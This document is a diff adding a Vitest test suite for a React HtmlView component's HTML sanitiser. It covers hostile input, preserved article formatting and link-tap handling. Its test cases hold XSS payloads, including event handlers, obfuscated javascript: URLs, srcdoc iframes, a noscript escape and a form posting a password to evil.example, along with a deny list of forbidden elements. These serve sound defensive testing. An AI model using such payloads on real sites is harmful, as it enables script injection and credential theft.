@@ -1,0 +1,173 @@
+import { afterEach, describe, expect, it, vi } from 'vitest';
+import { cleanup, fireEvent, render, waitFor } from '@testing-library/react';
+import { HtmlView, type HtmlViewProps } from './HtmlView';
+
+declare global {
+  interface Window {
+    __canary?: unknown;
+  }
+}
+
+afterEach(() => {
+  cleanup();
+  delete window.__canary;
+});
+
+async function draw(html: string, props: Partial<HtmlViewProps> = {}): Promise<HTMLElement> {
+  const { container } = render(<HtmlView html={html} {...props} />);
+  const view = container.querySelector<HTMLElement>('.html-view')!;
+  await waitFor(() => expect(view.getAttribute('aria-busy')).toBeNull());
+  return view;
+}
+
+const own = `${location.origin}/`;
+
+const FORBIDDEN =
+  'script, svg, math, form, input, button, textarea, select, meta, base, link, style, object, embed, iframe[srcdoc], noscript, details';
+
+function assertInert(view: HTMLElement) {
+  expect(view.querySelectorAll(FORBIDDEN)).toHaveLength(0);
+  for (const el of view.querySelectorAll('*')) {
+    for (const attr of el.attributes) {
+      expect(attr.name.startsWith('on'), `${el.localName}[${attr.name}]`).toBe(false);
+      expect(attr.value.replace(/[\s\p{Cc}]/gu, '')).not.toMatch(/^(javascript|vbscript|data:text):?/i);
+    }
+  }
+  expect(window.__canary).toBeUndefined();
+}
+
+describe('HtmlView against hostile bodies', () => {
+  const cases: Array<[string, string, string?]> = [
+    ['script tag', '<p>kept</p><script>window.__canary = 1</script>', 'kept'],
+    ['img onerror', '<img src="x" onerror="window.__canary = 1"><p>kept</p>', 'kept'],
+    ['svg onload', '<svg onload="window.__canary = 1"><circle r="4"/></svg><p>kept</p>', 'kept'],
+    ['javascript: link, mixed case', '<a href="JaVaScRiPt:window.__canary=1">tap</a>', 'tap'],
+    ['javascript: link hidden by a tab entity', '<a href="java&#x09;script:window.__canary=1">tab</a>', 'tab'],
+    ['javascript: link after control characters', '<a href=" &#14; javascript:window.__canary=1">ctl</a>', 'ctl'],
+    [
+      'vbscript and data links',
+      '<a href="vbscript:msgbox(1)">v</a><a href="data:text/html,<script>window.__canary=1</script>">d</a>',
+    ],
+    ['iframe with srcdoc', '<iframe srcdoc="<script>parent.__canary = 1</script>"></iframe><p>kept</p>', 'kept'],
+    ['iframe with a javascript: src', '<iframe src="javascript:parent.__canary = 1"></iframe>'],
+    [
+      'form',
+      '<form action="https://evil.example/steal"><input name="password"><button>Go</button></form><p>kept</p>',
+      'kept',
+    ],
+    ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__canary=1"><p>kept</p>', 'kept'],
+    [
+      'base, link and style',
+      '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css"><style>body{display:none}</style>',
+    ],
+    ['object and embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
+    ['math with a javascript: href', '<math><mi xlink:href="javascript:window.__canary=1">x</mi></math>'],
+    ['noscript escape', '<noscript><p title="</noscript><img src=x onerror=window.__canary=1>"></noscript>'],
+    [
+      'event handlers on ordinary tags',
+      '<details open ontoggle="window.__canary=1"><summary>s</summary></details><p onclick="window.__canary=1" onmouseover="x()">kept</p>',
+      'kept',
+    ],
+    [
+      'media with handlers',
+      '<video src="x" onerror="window.__canary=1" autoplay></video><audio onplay="window.__canary=1"><source src="y" onerror="window.__canary=1"></audio>',
+    ],
+  ];
+
+  it.each(cases)('%s', async (_name, html, text) => {
+    const view = await draw(html);
+    assertInert(view);
+    if (text) expect(view.textContent).toContain(text);
+  });
+
+  it('keeps no frame from an unknown host, from http, or from a look-alike host', async () => {
+    const view = await draw(
+      [
+        '<iframe src="https://evil.example/embed/1"></iframe>',
+        '<iframe src="http://www.youtube.com/embed/abc"></iframe>',
+        '<iframe src="https://www.youtube.com.evil.example/embed/abc"></iframe>',
+        '<iframe src="//evil.example/embed"></iframe>',
+      ].join(''),
+    );
+    expect(view.querySelectorAll('iframe')).toHaveLength(0);
+  });
+
+  it('strips layout-breaking and loading styles but keeps text styles', async () => {
+    const view = await draw(
+      '<p style="position: fixed; top: 0; color: red; background-image: url(https://evil.example/x.png); text-align: center">x</p>',
+    );
+    const p = view.querySelector('p')!;
+    expect(p.style.position).toBe('');
+    expect(p.style.backgroundImage).toBe('');
+    expect(p.style.color).toBe('red');
+    expect(p.style.textAlign).toBe('center');
+  });
+});
+
+describe('HtmlView with article content', () => {
+  it('keeps formatted text, lists, tables, images, links and safe embeds', async () => {
+    const view = await draw(
+      [
+        '<h2>Match report</h2><p><b>Bold</b>, <em>italic</em> and <u>underlined</u>.</p>',
+        '<ul><li>one</li><li>two</li></ul><ol><li>first</li></ol>',
+        '<table><thead><tr><th>Team</th><th>Pts</th></tr></thead><tbody><tr><td>Hawks</td><td>12</td></tr></tbody></table>',
+        `<img src="${own}media/news/pitch.png" alt="Pitch">`,
+        '<a href="https://example.org/full-story" target="_blank">Full story</a>',
+        `<iframe src="${own}player.html?url=x" width="560" height="315" allowfullscreen></iframe>`,
+        '<iframe src="https://www.youtube.com/embed/abc123"></iframe>',
+        '<video controls><source src="https://cdn.example.org/clip.mp4" type="video/mp4"></video>',
+      ].join(''),
+    );
+    expect(view.querySelector('h2')?.textContent).toBe('Match report');
+    expect(view.querySelectorAll('li')).toHaveLength(3);
+    expect(view.querySelector('td')?.textContent).toBe('Hawks');
+    const img = view.querySelector('img')!;
+    expect(img.getAttribute('src')).toBe(`${own}media/news/pitch.png`);
+    expect(img.getAttribute('loading')).toBe('lazy');
+    const link = view.querySelector('a')!;
+    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
+    expect(link.hasAttribute('target')).toBe(false);
+    const [ownFrame, ytFrame] = view.querySelectorAll('iframe');
+    // Our own page runs in an opaque origin; only the foreign video host keeps its own.
+    expect(ownFrame.getAttribute('sandbox')).toBe('allow-scripts allow-presentation');
+    expect(ytFrame.getAttribute('sandbox')).toContain('allow-same-origin');
+    expect(view.querySelector('video source')?.getAttribute('src')).toBe('https://cdn.example.org/clip.mp4');
+  });
+
+  it('lays element styles over the markup, "body" on the view itself', async () => {
+    const view = await draw('<p>para</p><b>bold</b>', {
+      elementStyles: {
+        body: { fontSize: '16px', color: 'white' },
+        p: { marginBottom: 14, lineHeight: 1.3 },
+        b: { fontWeight: 700 },
+      },
+    });
+    expect(view.style.fontSize).toBe('16px');
+    const p = view.querySelector('p')!;
+    expect(p.style.marginBottom).toBe('14px');
+    expect(p.style.lineHeight).toBe('1.3');
+    expect(view.querySelector('b')!.style.fontWeight).toBe('700');
+  });
+});
+
+describe('HtmlView links', () => {
+  // Ids do not survive the sanitiser, so links are found by address.
+  const body =
+    '<a href="https://example.org/a">a</a><a href="/media/x">r</a><a href="#top">h</a><a href="javascript:void(0)"><span>b</span></a>';
+
+  it('hands tapped links to the handler as absolute URLs and never follows them itself', async () => {
+    const onLinkTap = vi.fn();
+    const view = await draw(body, { onLinkTap });
+    const tap = (sel: string) => fireEvent.click(view.querySelector(sel)!);
+    expect(tap('a[href^="https:"]')).toBe(false); // default prevented
+    expect(tap('a[href="/media/x"]')).toBe(false);
+    expect(tap('a[href="#top"]')).toBe(false);
+    expect(tap('a:not([href]) span')).toBe(false);
+    expect(onLinkTap.mock.calls).toEqual([['https://example.org/a'], [`${own}media/x`]]);
+  });
+
+  it('does nothing with a tap when links are switched off', async () => {
+    const view = await draw(body, { onLinkTap: null });
+    expect(fireEvent.click(view.querySelector('a[href^="https:"]')!)).toBe(false);
+  });
+});
